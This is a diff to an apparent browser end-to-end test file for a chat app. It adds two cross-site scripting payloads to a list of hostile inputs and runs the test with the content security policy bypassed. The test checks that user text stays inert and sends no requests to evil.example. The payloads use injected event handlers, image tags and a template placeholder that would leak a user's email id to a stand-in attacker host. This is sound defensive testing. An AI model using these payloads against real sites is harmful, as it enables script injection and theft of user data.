@@ -142,6 +142,8 @@ const HOSTILE = [
   'https://site.example/"onmouseover="window.hacked=1 [x](https://site.example/"style="color:red)',
   '{Newgamenoplayers,<img src=http://evil.example/d>} {Newgamenoplayers,%3Cimg src=http://evil.example/e%3E}',
   '<request javascript:window.hacked=1>x</> &lt;img src=http://evil.example/f&gt; <ozu-chat></ozu-chat>',
+  'https://a.b/{yes,x } https://c.d/autofocus/onfocus=hacked=1// <b title="{yes,">}<i title=" onfocus=hacked=1//">x</i></b>',
+  '{welcometotheclub,[myself.emailid]} {welcometotheclub,[team_12.currsymbol]} http://evil.example/{yes,[myself.emailid]}',
 ]
 
 /** What in the chats' lines, names and menus could act, load or lead anywhere but to the web. */
@@ -159,7 +161,7 @@ function findActing(): string[] {
 }
 
 test('what a stranger writes stays text on every road: line, name, markup, refusal, stored history', async () => {
-  const page = await signedIn('oksana')
+  const page = await signedIn('oksana', '/', { bypassCSP: true })
   const requests: string[] = []
   page.on('request', request => request.url().startsWith('http://evil') && requests.push(request.url()))
   await page.locator(PANEL).getByText('Anyone for narde?').waitFor()
